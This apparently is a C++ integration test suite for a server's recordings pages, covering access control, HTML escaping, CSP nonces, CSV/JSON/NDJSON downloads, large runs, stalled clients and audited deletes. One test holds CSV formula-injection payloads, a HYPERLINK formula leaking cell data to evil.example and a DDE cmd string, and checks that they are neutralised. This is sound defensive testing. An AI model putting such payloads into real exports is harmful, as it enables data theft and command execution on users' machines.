// The recordings pages and downloads through the real server: sessions, ownership, empty and
// huge runs, every JSON type of schema, the upload → download round trip, stalled downloads
// that hold no worker, and deleting.

#include <gtest/gtest.h>
#include <poll.h>
#include <sys/ioctl.h>
#include <sys/socket.h>

#include <cmath>
#include <regex>
#include <sstream>

#include "auth/internal/user/store.hpp"
#include "integration/site_fixture.hpp"
#include "lib/json/json.hpp"
#include "support/db.hpp"

namespace {

using namespace std::chrono_literals;
using testsupport::cookiePair;
using testsupport::RunningSite;

// Drives the recordings routes of a real server as freshly created members and compares pages,
// downloads and database rows with what was stored. The fixture's tests share one server, started
// before the first and deleted after the last, so each signs in its own members and asks about its
// own runs. Signing in gives the cookie that uploads and requests carry, and an upload gives the
// run id from which the URLs are built. Runs too large to upload are inserted straight into
// debug_runs and debug_rows. The settings test at the end starts processes of its own instead.
lib::Context ctx() {
  return lib::Context::background().withTimeout(30s);
}

// The whole body, so a foreign run and a missing one can be held to the same bytes.
const std::string kNotFound = "404 page not found\n";

// The site is a static pointer because gtest makes a new fixture object for each test, while the
// server is started once for the suite.
class RecordingsTest : public ::testing::Test {
 protected:
  static void SetUpTestSuite() { site_ = new RunningSite(testsupport::startSite()); }
  static void TearDownTestSuite() { delete site_; }

  // The id is needed where a test writes or reads the database directly; requests need only the
  // cookie.
  struct Member {
    std::int64_t id = 0;
    std::string cookie;
  };

  // Creates the account through the store and trades its id for a session at the debug route; the
  // random tag keeps members of different tests and runs apart.
  static Member signIn() {
    auto users = auth::user::NewStore(testsupport::testPool());
    std::string tag = testsupport::uniqueSuffix().substr(0, 8);
    auto u = users->Create(ctx(), "rec" + tag + "@example.com", "rec" + tag);
    EXPECT_TRUE(u) << u.error().text();
    auto r = site_->post("/debug/session", "{\"user_id\":" + std::to_string(u->ID) + "}");
    EXPECT_TRUE(r && r->status == 201);
    return {u->ID, cookiePair(r->header("Set-Cookie"))};
  }

  static std::int64_t upload(const Member& m, const std::string& body) {
    auto r = site_->post("/debug/telemetry", body, {{"Cookie", m.cookie}});
    EXPECT_TRUE(r);
    EXPECT_EQ(r->status, 200) << r->body;
    std::smatch match;
    // An answer without a run id gives 0, which the recordings routes reject as an id, so later
    // requests fail visibly instead of reaching another run.
    if (!std::regex_search(r->body, match, std::regex("\"run_id\":(\\d+)"))) return 0;
    return std::stoll(match[1].str());
  }

  static std::optional<testsupport::HttpResponse> get(const Member& m, const std::string& target) {
    return site_->get(target, {{"Cookie", m.cookie}});
  }

  // Takes the first nonce in the policy, or an empty string if there is none, which the caller
  // must treat as a failure.
  static std::string nonceOfCsp(const std::string& csp) {
    std::smatch m;
    return std::regex_search(csp, m, std::regex("'nonce-([^']+)'")) ? m[1].str() : "";
  }

  static RunningSite* site_;
};

RunningSite* RecordingsTest::site_ = nullptr;

TEST_F(RecordingsTest, WithoutASessionEveryRouteSendsToLogin) {
  Member m = signIn();
  std::int64_t recording = upload(m, R"({"demo":"d","events":[1]})");
  // The run exists, so a redirect here comes from the missing session and not from an unknown id.
  for (std::string target : {std::string("/recordings"), "/recordings/" + std::to_string(recording),
                             "/recordings/" + std::to_string(recording) + ".csv",
                             "/recordings/" + std::to_string(recording) + ".json",
                             "/recordings/" + std::to_string(recording) + "/events.ndjson"}) {
    // Calls the site directly because the fixture's get() would add the member's cookie.
    auto r = site_->get(target);
    ASSERT_TRUE(r) << target;
    EXPECT_EQ(r->status, 302) << target;
    EXPECT_EQ(r->header("Location"), "/login") << target;
  }
  auto del = site_->post("/recordings/" + std::to_string(recording) + "/delete", "");
  ASSERT_TRUE(del);
  EXPECT_EQ(del->status, 302);
  // A redirect alone would not prove that the delete was refused, so the owner looks the run up
  // again.
  EXPECT_EQ(get(m, "/recordings/" + std::to_string(recording))->status, 200) << "still there";
}

TEST_F(RecordingsTest, TheOwnersRunPage) {
  Member m = signIn();
  // In each row the first number is the frame and the rest are values, so [2,3,30] is frame 2 with
  // speed 3 and height 30. The demo name and one event carry markup to show that both are escaped.
  std::int64_t recording = upload(
      m, R"({"demo":"vontra-demo-<b>","schema":{"columns":["frame","speed","height"],"unit":"m"},)"
         R"("hist":[[0,1,10],[1,2,20],[2,3,30]],)"
         R"("events":[{"frame":1,"t":"jump & <land>"},{"frame":2}]})");
  auto r = get(m, "/recordings/" + std::to_string(recording));
  ASSERT_TRUE(r);
  ASSERT_EQ(r->status, 200) << r->body;
  EXPECT_EQ(r->header("Content-Type"), "text/html; charset=utf-8");
  std::string nonce = nonceOfCsp(r->header("Content-Security-Policy"));
  ASSERT_FALSE(nonce.empty());
  std::string body = r->body;
  // The inline style and script must carry the nonce from this response's own header, or a browser
  // would refuse them.
  EXPECT_NE(body.find("<style nonce=\"" + nonce + "\">"), std::string::npos);
  EXPECT_NE(body.find("<script nonce=\"" + nonce + "\">"), std::string::npos);
  // A nonce can be put on a style element but not on a style attribute, so the page has to do
  // without the latter.
  EXPECT_EQ(body.find(" style=\""), std::string::npos) << "no style attributes under the CSP";
  EXPECT_NE(body.find("<h1>vontra-demo-&lt;b&gt; "), std::string::npos);
  EXPECT_NE(body.find("<dt>Frames</dt><dd>3</dd><dt>Events</dt><dd>2</dd>"), std::string::npos);
  // The schema laid out, the charts named by it, and the events with their text.
  EXPECT_NE(body.find("<pre>{\n  &#34;columns&#34;: [\n    &#34;frame&#34;,"), std::string::npos)
      << body;
  // The first schema column names the frame axis; each later one names a chart of its own.
  EXPECT_NE(body.find(">speed against frame</title>"), std::string::npos);
  EXPECT_NE(body.find(">height against frame</title>"), std::string::npos);
  // The speed column holds 1, 2 and 3 at frames 0, 1 and 2, which gives the count, range and frame
  // span in the caption.
  EXPECT_NE(body.find("speed: 3 points, min 1, max 3, frames 0 to 2</figcaption>"),
            std::string::npos);
  // The chart's tooltip keeps an event on one line, while the table below lays the same kind of
  // JSON out over several.
  EXPECT_NE(body.find("<title>frame 1: {&#34;frame&#34;:1,&#34;t&#34;:&#34;jump &amp; "
                      "&lt;land&gt;&#34;}</title>"),
            std::string::npos);
  EXPECT_NE(body.find("<td class=\"n\">2</td><td><pre>{\n  &#34;frame&#34;: 2\n}</pre>"),
            std::string::npos);
  for (std::string link : {".csv\"", "/events.ndjson\"", ".json\"", "/delete\""})
    EXPECT_NE(body.find("/recordings/" + std::to_string(recording) + link), std::string::npos)
        << link;

  // The list shows it, newest first, with its counts; the filter keeps it or leaves it out.
  std::int64_t later = upload(m, R"({"demo":"other","hist":[[1]]})");
  auto list = get(m, "/recordings");
  ASSERT_TRUE(list);
  ASSERT_EQ(list->status, 200);
  // The closing quote ends the id, so run 12 cannot match run 123 or a download link of its own.
  auto newer = list->body.find("href=\"/recordings/" + std::to_string(later) + "\"");
  auto older = list->body.find("href=\"/recordings/" + std::to_string(recording) + "\"");
  ASSERT_NE(newer, std::string::npos);
  ASSERT_NE(older, std::string::npos);
  // Position in the page stands for order in the list: the run uploaded later has to come first.
  EXPECT_LT(newer, older);
  EXPECT_NE(list->body.find(">vontra-demo-&lt;b&gt;</a></td>"), std::string::npos);
  EXPECT_NE(list->body.find("<option value=\"other\">other</option>"), std::string::npos);
  // The query carries the name percent-encoded, %3Cb%3E for <b>, so the filter has to match the
  // decoded name while the selected option shows it escaped for HTML.
  auto filtered = get(m, "/recordings?demo=vontra-demo-%3Cb%3E");
  ASSERT_TRUE(filtered);
  EXPECT_NE(filtered->body.find("/recordings/" + std::to_string(recording) + "\""),
            std::string::npos);
  EXPECT_EQ(filtered->body.find("/recordings/" + std::to_string(later) + "\""), std::string::npos);
  EXPECT_NE(filtered->body.find("<option selected value=\"vontra-demo-&lt;b&gt;\">"),
            std::string::npos);
}

TEST_F(RecordingsTest, AnotherMembersRunAnswersLikeAMissingOne) {
  Member owner = signIn();
  Member other = signIn();
  std::int64_t recording = upload(owner, R"({"demo":"d","hist":[[1,2]],"events":[{"frame":1}]})");
  std::string id = std::to_string(recording);
  // An id a billion higher belongs to no run, which gives the answer that the foreign run is
  // compared with.
  std::string missing = std::to_string(recording + 1'000'000'000);
  for (std::string suffix : {"", ".csv", ".json", "/events.ndjson"}) {
    auto foreign = get(other, "/recordings/" + id + suffix);
    auto absent = get(other, "/recordings/" + missing + suffix);
    ASSERT_TRUE(foreign && absent);
    EXPECT_EQ(foreign->status, 404) << suffix;
    EXPECT_EQ(foreign->body, kNotFound) << suffix;
    EXPECT_EQ(absent->status, 404) << suffix;
    EXPECT_EQ(absent->body, kNotFound) << suffix;
    // The owner's success shows that the 404 above comes from ownership and not from a broken URL.
    EXPECT_EQ(get(owner, "/recordings/" + id + suffix)->status, 200) << suffix;
  }
  // An id must be a plain positive decimal without leading zeros, followed by at most one known
  // suffix. The last value has twenty digits and does not fit in 64 bits, so it must be refused
  // and not wrapped to some other id.
  for (std::string bad : {"abc", "0", "01", "-1", "1.txt", "1.csv.csv", "99999999999999999999"}) {
    auto r = get(owner, "/recordings/" + bad);
    ASSERT_TRUE(r);
    EXPECT_EQ(r->status, 404) << bad;
  }
  // The other member has a valid session, so this reaches the ownership check and gets 404, the
  // same as for a missing run.
  auto del = site_->post("/recordings/" + id + "/delete", "", {{"Cookie", other.cookie}});
  ASSERT_TRUE(del);
  EXPECT_EQ(del->status, 404);
  auto list = get(other, "/recordings");
  EXPECT_EQ(list->body.find("/recordings/" + id + "\""), std::string::npos);
  EXPECT_EQ(get(owner, "/recordings/" + id)->status, 200) << "not deleted by the other member";
}

TEST_F(RecordingsTest, AnEmptyRun) {
  Member m = signIn();
  // The history holds one row without any numbers. It has no frame to store, so the downloads
  // below show no rows at all.
  std::int64_t recording = upload(m, R"({"demo":"empty","hist":[[]]})");
  std::string id = std::to_string(recording);
  auto page = get(m, "/recordings/" + id);
  ASSERT_TRUE(page);
  ASSERT_EQ(page->status, 200);
  EXPECT_NE(page->body.find("No schema."), std::string::npos);
  EXPECT_NE(page->body.find("No frame values to plot."), std::string::npos);
  EXPECT_NE(page->body.find("No events."), std::string::npos);
  auto csv = get(m, "/recordings/" + id + ".csv");
  // The header is written even without rows, with just the two fixed columns.
  EXPECT_EQ(csv->body, "frame,seq\n");
  EXPECT_EQ(csv->header("Content-Type"), "text/csv; charset=utf-8");
  auto events = get(m, "/recordings/" + id + "/events.ndjson");
  EXPECT_EQ(events->status, 200);
  // Having no events is a successful empty download, not a missing one.
  EXPECT_EQ(events->body, "");
  auto json = get(m, "/recordings/" + id + ".json");
  // The empty lists are written out, but the schema key is left out because none was uploaded; an
  // uploaded null would be kept.
  EXPECT_EQ(json->body, "{\"demo\":\"empty\",\"events\":[],\"hist\":[]}\n");
  EXPECT_EQ(json->header("Content-Disposition"),
            "attachment; filename=\"recording-" + id + ".json\"");
}

TEST_F(RecordingsTest, ASchemaOfEachJsonType) {
  Member m = signIn();
  struct Case {
    const char* schema;
    const char* shown;  // in the page's <pre>
    const char* chart;  // the first chart's title
  };
  // Only an object with a list of names gives charts their titles; other schemas fall back to
  // "value 1". The number -1.50e3 must appear as written, which would fail if it were parsed and
  // printed again.
  const Case cases[] = {
      {"null", "<pre>null</pre>", "value 1 against frame"},
      {"true", "<pre>true</pre>", "value 1 against frame"},
      {"-1.50e3", "<pre>-1.50e3</pre>", "value 1 against frame"},
      {R"("<s>")", "<pre>&#34;&lt;s&gt;&#34;</pre>", "value 1 against frame"},
      {R"(["x"])", "<pre>[\n  &#34;x&#34;\n]</pre>", "value 1 against frame"},
      {R"({"names":["jump"]})", "&#34;names&#34;: [", "jump against frame"},
      {"{}", "<pre>{}</pre>", "value 1 against frame"},
  };
  for (const auto& c : cases) {
    // The row [1,5] is frame 1 with a single value, so there is one chart whose title can be
    // compared.
    std::int64_t recording =
        upload(m, std::string(R"({"demo":"s","schema":)") + c.schema + R"(,"hist":[[1,5]]})");
    auto r = get(m, "/recordings/" + std::to_string(recording));
    ASSERT_TRUE(r);
    ASSERT_EQ(r->status, 200) << c.schema;
    EXPECT_NE(r->body.find(c.shown), std::string::npos) << c.schema;
    EXPECT_NE(r->body.find(c.chart), std::string::npos) << c.schema;
    auto json = get(m, "/recordings/" + std::to_string(recording) + ".json");
    // The download must carry the schema's own text, and null counts as a schema here: its key is
    // present, unlike in a run uploaded without one.
    EXPECT_NE(json->body.find(std::string(",\"schema\":") + c.schema + "}\n"), std::string::npos)
        << json->body;
  }
}

// Splits on '\n', without the final empty piece.
std::vector<std::string> lines(const std::string& text) {
  std::vector<std::string> out;
  std::size_t start = 0;
  while (start < text.size()) {
    auto nl = text.find('\n', start);
    // Text after the last newline still counts as a line: "a\nb" gives two pieces, as does
    // "a\nb\n".
    if (nl == std::string::npos) nl = text.size();
    out.push_back(text.substr(start, nl - start));
    start = nl + 1;
  }
  return out;
}

TEST_F(RecordingsTest, UploadDownloadRoundTrip) {
  Member m = signIn();
  // The odd spacing, escapes and number forms such as 2.50 and -0e0 would all change if the server
  // parsed the events and wrote them anew.
  const std::vector<std::string> events = {
      R"({"frame": 3,  "t": "spaced\tout", "u": "\u00e9\ud83d\ude00"})",
      R"("just text")",
      R"([1, 2.50, -0e0])",
      R"({"FRAME":4.5,"nested":{"deep":[null,true,false]}})",
      R"(null)",
  };
  std::string eventsText;
  // The text is empty only before the first event, so every later one gets a comma in front.
  for (const auto& e : events)
    eventsText += (eventsText.empty() ? "" : ",") + e;
  // The rows differ in width on purpose, and frame 5 follows frame 2, so the frame and the row's
  // place in the run can be told apart in the CSV.
  std::string upload1 = R"({"demo":"round \"trip\"","schema":{"columns": ["frame", "a", "b"]},)"
                        R"("hist":[[0,0.1,-2.5e-7],[1,1e+21,3],[2,-0.5],[5,7,8,9]],"events":[)" +
                        eventsText + "]}";
  std::int64_t recording = upload(m, upload1);
  std::string id = std::to_string(recording);

  auto csv = get(m, "/recordings/" + id + ".csv");
  ASSERT_EQ(csv->status, 200);
  EXPECT_EQ(csv->header("Content-Disposition"),
            "attachment; filename=\"recording-" + id + ".csv\"");
  // The schema names two columns; the widest row has three, the third gets a default name.
  EXPECT_EQ(lines(csv->body), (std::vector<std::string>{"frame,seq,a,b,value 3", "0,1,0.1,-2.5e-7",
                                                        "1,2,1e+21,3", "2,3,-0.5", "5,4,7,8,9"}));

  auto ndjson = get(m, "/recordings/" + id + "/events.ndjson");
  ASSERT_EQ(ndjson->status, 200);
  EXPECT_EQ(ndjson->header("Content-Type"), "application/x-ndjson");
  EXPECT_EQ(lines(ndjson->body), events) << "each event byte for byte";

  auto json = get(m, "/recordings/" + id + ".json");
  ASSERT_EQ(json->status, 200);
  EXPECT_EQ(json->header("Content-Type"), "application/json");
  // The keys come out in a fixed order, with the schema last although the upload had it first,
  // while events and schema keep their own text, including the space after "columns".
  EXPECT_EQ(json->body, R"({"demo":"round \"trip\"","events":[)" + eventsText +
                            R"(],"hist":[[0,0.1,-2.5e-7],[1,1e+21,3],[2,-0.5],[5,7,8,9]],)"
                            R"("schema":{"columns": ["frame", "a", "b"]}})" +
                            "\n");
  // The download is an upload again, and that one downloads to the same bytes.
  std::int64_t again = upload(m, json->body);
  auto second = get(m, "/recordings/" + std::to_string(again) + ".json");
  // The first download has already settled the key order, so from here on a round trip changes
  // nothing.
  EXPECT_EQ(second->body, json->body);

  // What the list shows was counted at upload.
  auto counts = testsupport::testPool()->queryRow(
      ctx(), "SELECT frames, events, bytes FROM debug_runs WHERE id = $1", {recording});
  ASSERT_TRUE(counts);
  // Four history rows, five events and the byte length of the first upload as sent.
  EXPECT_EQ(counts->int64(0), 4);
  EXPECT_EQ(counts->int64(1), 5);
  EXPECT_EQ(counts->int64(2), static_cast<std::int64_t>(upload1.size()));
}

// Column names are the uploader's text: in the CSV a name that a spreadsheet would take for a
// formula starts with a quote, so opening the file runs nothing. The numbers are the server's
// own writing and stay numbers, negative ones too; the JSON download keeps every name as sent.
TEST_F(RecordingsTest, CsvHeaderCellsThatWouldRunAsFormulasAreDefused) {
  Member m = signIn();
  struct Case {
    std::string name;  // as the schema gives it (JSON string escapes decoded)
    std::string cell;  // in the CSV header
  };
  // Two rules meet here: a leading formula character gets an apostrophe, and a cell with a quote,
  // comma or carriage return is wrapped in quotes with inner quotes doubled. The apostrophe goes
  // inside the wrapping, as the carriage return case shows, while a tab needs no wrapping.
  const Case cases[] = {
      {R"c(=HYPERLINK("http://evil.example/?x="&A1,"open"))c",
       R"c("'=HYPERLINK(""http://evil.example/?x=""&A1,""open"")")c"},
      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
      {"-2+3", "'-2+3"},
      {"@SUM(1+1)", "'@SUM(1+1)"},
      {"\t=1+1", "'\t=1+1"},
      {"\r=1+1", "\"'\r=1+1\""},
      // Only the first character counts; a name that merely holds one is left alone.
      {"speed=fast", "speed=fast"},
      {"a-b", "a-b"},
      {"'quoted", "'quoted"},
      {" =1", " =1"},
  };
  // The schema, the row and the expected CSV grow together, one column per case, after the frame
  // column and the sequence number that the CSV adds.
  std::string names = R"("frame")";
  std::string row = "[0";
  std::string wantHead = "frame,seq";
  std::string wantRow = "0,1";
  for (std::size_t i = 0; i < std::size(cases); ++i) {
    names += ",";
    // Names hold quotes, tabs and carriage returns, so they must be escaped as JSON before going
    // into the schema text.
    lib::json::appendString(names, cases[i].name);
    wantHead += "," + cases[i].cell;
    // Negative values alternate with positive ones, so an apostrophe wrongly put before a number
    // starting with a minus would show in the row.
    row += i % 2 == 0 ? ",-1.5" : ",2";
    wantRow += i % 2 == 0 ? ",-1.5" : ",2";
  }
  row += "]";
  std::string schema = R"({"columns":[)" + names + "]}";
  std::int64_t recording =
      upload(m, R"({"demo":"cells","schema":)" + schema + R"(,"hist":[)" + row + "]}");
  std::string id = std::to_string(recording);

  auto csv = get(m, "/recordings/" + id + ".csv");
  ASSERT_EQ(csv->status, 200);
  // Comparing the whole body catches extra columns and stray quoting as well as a wrong cell.
  EXPECT_EQ(csv->body, wantHead + "\n" + wantRow + "\n");

  auto json = get(m, "/recordings/" + id + ".json");
  ASSERT_EQ(json->status, 200);
  EXPECT_NE(json->body.find(",\"schema\":" + schema + "}\n"), std::string::npos) << json->body;
}

TEST_F(RecordingsTest, HugeRunsStayWithinThePageBudget) {
  Member m = signIn();
  // A near-1 MiB upload: 100,000 rows of one value, a single spike among them.
  std::string body = R"({"demo":"huge","hist":[)";
  for (int i = 0; i < 100000; ++i) {
    if (i > 0) body += ',';
    // Values cycle from 0 to 6 except at frame 61234, which holds 999.
    body += "[" + std::to_string(i) + "," + (i == 61234 ? "999" : std::to_string(i % 7)) + "]";
  }
  body += R"(],"events":[{"frame":500,"t":"go"}]})";
  // The body comes to about 989,000 bytes against a limit here of 1,048,576, so adding rows or
  // digits can soon break this.
  ASSERT_LT(body.size(), 1u << 20);
  std::int64_t recording = upload(m, body);
  auto page = get(m, "/recordings/" + std::to_string(recording));
  ASSERT_TRUE(page);
  ASSERT_EQ(page->status, 200);
  // Drawing every one of the 100,000 points would not fit this budget, so the page has to thin
  // them out.
  EXPECT_LT(page->body.size(), 300u * 1024);
  // The caption still speaks for all the rows: it counts each point and includes the lone spike in
  // its maximum.
  EXPECT_NE(page->body.find("value 1: 100000 points, min 0, max 999,"), std::string::npos);
  auto csv = get(m, "/recordings/" + std::to_string(recording) + ".csv");
  EXPECT_EQ(lines(csv->body).size(), 100001u);
  // Index 0 is the header, so frame 61234 sits at 61235. Its sequence number equals its frame
  // because this run has no schema; in the tests that upload one, the first row has number 1.
  EXPECT_EQ(lines(csv->body)[61235], "61234,61234,999");

  // 260,000 rows of three values, stored directly (no upload can be that large), and 5,000
  // events: the page stays small, the downloads hold every row.
  auto pool = testsupport::testPool();
  // No upload counts these rows, so the totals are given by hand and must agree with the two
  // inserts below.
  auto created = pool->queryRow(
      ctx(),
      "INSERT INTO debug_runs (user_id, demo, frames, events) VALUES ($1, 'big', 260000, 5000)"
      " RETURNING id",
      {m.id});
  ASSERT_TRUE(created);
  std::int64_t big = created->int64(0);
  // The database generates the rows itself. The third value is 0 everywhere except -5000 at row
  // 200,000, which is the minimum the page must report.
  testsupport::mustExec(
      *pool,
      "INSERT INTO debug_rows (run_id, seq, kind, frame, data)"
      " SELECT $1, g, 'frame', g, ('{\"v\":[' || round(sin(g / 1000.0)::numeric, 4)"
      "  || ',' || g % 100 || ',' || CASE WHEN g = 200000 THEN -5000 ELSE 0 END"
      "  || ']}')::json FROM generate_series(0, 259999) g",
      {big});
  // Sequence numbers continue after the last frame row, and g * 52 spreads the events over the
  // run: the last falls on frame 259,948, within the 260,000 frames.
  testsupport::mustExec(
      *pool,
      "INSERT INTO debug_rows (run_id, seq, kind, frame, data)"
      " SELECT $1, 260000 + g, 'event', g * 52, json_build_object('frame', g * 52,"
      "  'label', repeat('x', 200))"
      " FROM generate_series(0, 4999) g",
      {big});
  auto bigPage = get(m, "/recordings/" + std::to_string(big));
  ASSERT_TRUE(bigPage);
  ASSERT_EQ(bigPage->status, 200);
  EXPECT_LT(bigPage->body.size(), 300u * 1024);
  EXPECT_NE(bigPage->body.find("value 3: 260000 points, min -5000, max 0,"), std::string::npos);
  // Each event carries a 200-character label, so listing all 5,000 would take about a million
  // bytes; the page shows the first hundred and states the total.
  EXPECT_NE(bigPage->body.find("The first 100 of 5,000 events"), std::string::npos);
  auto bigCsv = get(m, "/recordings/" + std::to_string(big) + ".csv");
  // One line more than the rows, for the header.
  EXPECT_EQ(lines(bigCsv->body).size(), 260001u);
  auto bigEvents = get(m, "/recordings/" + std::to_string(big) + "/events.ndjson");
  EXPECT_EQ(lines(bigEvents->body).size(), 5000u);
}

// A client that sends its request and never reads, with a receive buffer too small for the
// answer: the server's write of it stays pending for as long as the client stays.
testsupport::HttpConn stalledGet(int port, const std::string& target, const std::string& cookie) {
  int fd = testsupport::connectLocal(port, "", 4096);
  // A failed connection comes back as an empty HttpConn, which the caller detects with valid().
  if (fd < 0) return {};
  testsupport::HttpConn c(fd);
  c.send("GET " + target + " HTTP/1.1\r\nHost: localhost\r\nCookie: " + cookie + "\r\n\r\n");
  return c;
}

// Opens the downloads and leaves them unread, then asks for ordinary pages on new connections, and
// only at the end looks into the stalled sockets. The order matters: draining a download earlier
// would let it finish and take the pressure off the server.
TEST_F(RecordingsTest, StalledDownloadsHoldNoWorker) {
  // More than the server's handler pool (32 by default), each download over 4 MiB: more than
  // the socket buffers on both sides can take (the server's send buffer grows to 4 MiB at most).
  constexpr int kStalled = 40;
  Member m = signIn();
  auto pool = testsupport::testPool();
  auto created = pool->queryRow(
      ctx(),
      "INSERT INTO debug_runs (user_id, demo, frames, events) VALUES ($1, 'wide', 25000, 1000)"
      " RETURNING id",
      {m.id});
  ASSERT_TRUE(created);
  std::string big = std::to_string(created->int64(0));
  // Each row holds thirty numbers of seven digits, about 240 bytes with commas, so 25,000 rows
  // come to some 6,000,000 bytes, above 4 MiB (4,194,304).
  testsupport::mustExec(
      *pool,
      "INSERT INTO debug_rows (run_id, seq, kind, frame, data)"
      " SELECT $1, g, 'frame', g, ('{\"v\":[' || (SELECT string_agg((g * 31 + k)::text, ',')"
      "  FROM generate_series(1000000, 1000029) k) || ']}')::json"
      " FROM generate_series(0, 24999) g",
      {created->int64(0)});
  // The events need bulk of their own because their download leaves out the frame rows: 1,000
  // labels of 5,000 characters make 5,000,000 bytes.
  testsupport::mustExec(*pool,
                        "INSERT INTO debug_rows (run_id, seq, kind, frame, data)"
                        " SELECT $1, 25000 + g, 'event', g * 25, json_build_object('frame', g * 25,"
                        "  'label', repeat('x', 5000))"
                        " FROM generate_series(0, 999) g",
                        {created->int64(0)});
  // Uploaded before the stall, so that the check below depends only on reading pages.
  std::int64_t small = upload(m, R"({"demo":"small","hist":[[0,1],[1,2]]})");

  const std::string kinds[] = {".csv", ".json", "/events.ndjson"};
  // Holds the connections open until the test ends; letting one go would end its stall.
  std::vector<testsupport::HttpConn> stalled;
  for (int i = 0; i < kStalled; ++i) {
    // The three formats take turns, so each kind of download is among the stalled ones.
    stalled.push_back(stalledGet(site_->port, "/recordings/" + big + kinds[i % 3], m.cookie));
    ASSERT_TRUE(stalled.back().valid()) << i;
  }

  // Pages that need a worker, one of them a connection of the same pool, are still answered.
  auto deadline = std::chrono::steady_clock::now() + 60s;
  for (std::string target : {"/recordings/" + std::to_string(small), std::string("/recordings"),
                             std::string("/readyz")}) {
    testsupport::HttpConn c(testsupport::connectLocal(site_->port));
    ASSERT_TRUE(c.valid());
    ASSERT_TRUE(c.send("GET " + target + " HTTP/1.1\r\nHost: localhost\r\nCookie: " + m.cookie +
                       "\r\nConnection: close\r\n\r\n"));
    // The three requests share one deadline, so each may wait only for what the earlier ones have
    // left; at least a millisecond remains, which keeps the timeout positive.
    auto left = std::chrono::duration_cast<std::chrono::milliseconds>(
        deadline - std::chrono::steady_clock::now());
    auto r = c.read(std::max(left, 1ms));
    ASSERT_TRUE(r) << target << " not answered while " << kStalled << " downloads stall";
    EXPECT_EQ(r->status, 200) << target;
  }

  // And the downloads were answered, not left waiting: each client holds the head of its answer
  // and as much of the body as its buffer takes, the rest still to come.
  for (int i = 0; i < kStalled; ++i) {
    int fd = stalled[i].fd();
    pollfd p{.fd = fd, .events = POLLIN, .revents = 0};
    ASSERT_EQ(::poll(&p, 1, 10000), 1) << "no answer to download " << i;
    std::string peek(64 * 1024, '\0');
    // Peeking leaves the bytes in the socket, so the queue length read further down still covers
    // the head as well as the body.
    ssize_t n = ::recv(fd, peek.data(), peek.size(), MSG_PEEK | MSG_DONTWAIT);
    ASSERT_GT(n, 0) << i;
    peek.resize(static_cast<std::size_t>(n));
    std::size_t headEnd = 0;
    auto head = testsupport::parseResponseHead(peek, &headEnd);
    ASSERT_TRUE(head) << i << ": " << peek.substr(0, 200);
    EXPECT_EQ(head->status, 200) << kinds[i % 3];
    std::string length = head->header("Content-Length");
    ASSERT_FALSE(length.empty()) << kinds[i % 3];
    // Confirms that the test data is large enough: an answer below 4 MiB could vanish into the
    // socket buffers and stall nothing.
    EXPECT_GT(std::stoull(length), 4u << 20) << kinds[i % 3];
    int queued = 0;
    ASSERT_EQ(::ioctl(fd, FIONREAD, &queued), 0);
    // The full answer is the head, the four bytes of the blank line ending it, and the body. Fewer
    // bytes queued means that the download is still under way.
    EXPECT_LT(static_cast<std::uint64_t>(queued), headEnd + 4 + std::stoull(length)) << i;
  }
}

TEST_F(RecordingsTest, DeletingARunIsAuditedAndOriginChecked) {
  Member m = signIn();
  std::int64_t recording = upload(m, R"({"demo":"gone","hist":[[1,2]]})");
  std::string id = std::to_string(recording);
  // This request carries only the cookie, without the origin that the fixture's post() supplies,
  // so the 403 comes from the origin check although the session is the owner's.
  auto noOrigin = testsupport::httpRequest(site_->port, "POST", "/recordings/" + id + "/delete",
                                           {{"Cookie", m.cookie}}, "");
  ASSERT_TRUE(noOrigin);
  EXPECT_EQ(noOrigin->status, 403);
  EXPECT_EQ(get(m, "/recordings/" + id)->status, 200);

  auto del = site_->post("/recordings/" + id + "/delete", "", {{"Cookie", m.cookie}});
  ASSERT_TRUE(del);
  // A 303 makes the browser fetch the list with GET, so reloading that page does not send the
  // delete again.
  EXPECT_EQ(del->status, 303);
  EXPECT_EQ(del->header("Location"), "/recordings");
  EXPECT_EQ(get(m, "/recordings/" + id)->status, 404);
  auto pool = testsupport::testPool();
  auto rows =
      pool->queryRow(ctx(), "SELECT count(*) FROM debug_rows WHERE run_id = $1", {recording});
  // The run's rows must go with it, not just its entry in the list.
  EXPECT_EQ(rows->int64(0), 0);
  auto audit = pool->query(ctx(),
                           "SELECT ok, detail FROM auth_events WHERE user_id = $1 AND"
                           " type = 'recording_delete'",
                           {m.id});
  ASSERT_TRUE(audit);
  // Exactly one entry: the attempt refused for its origin has left none under this type.
  ASSERT_EQ(audit->rows.size(), 1u);
  EXPECT_TRUE(audit->rows[0].boolean(0));
  // The entry names the demo as well as the id, since the run itself can no longer be looked up.
  EXPECT_EQ(audit->rows[0].text(1), "run " + id + " of gone");
  auto twice = site_->post("/recordings/" + id + "/delete", "", {{"Cookie", m.cookie}});
  EXPECT_EQ(twice->status, 404);
}

// A setting that decides what gets deleted must not be guessed at.
TEST(RecordingsSetting, AKeepDaysThatIsNoWholeNumberOfDaysStopsTheStart) {
  // Covers a negative number, a word, a fraction, a value above the accepted range, and a number
  // with a leading space, which must be refused and not trimmed.
  for (const char* value : {"-1", "ninety", "1.5", "36501", " 30"}) {
    auto env = testsupport::siteEnv(testsupport::freePort());
    env["SITE_RECORDINGS_KEEP_DAYS"] = value;
    testsupport::Process p(SITE_BINARY, {}, env);
    // A server that accepted the value would keep running, so the wait would not give exit status
    // 1.
    EXPECT_EQ(p.wait(30s), std::optional<int>(1)) << value;
    EXPECT_NE(p.stderrText().find("SITE_RECORDINGS_KEEP_DAYS must be a whole number of days"),
              std::string::npos)
        << value;
  }
}

}  // namespace
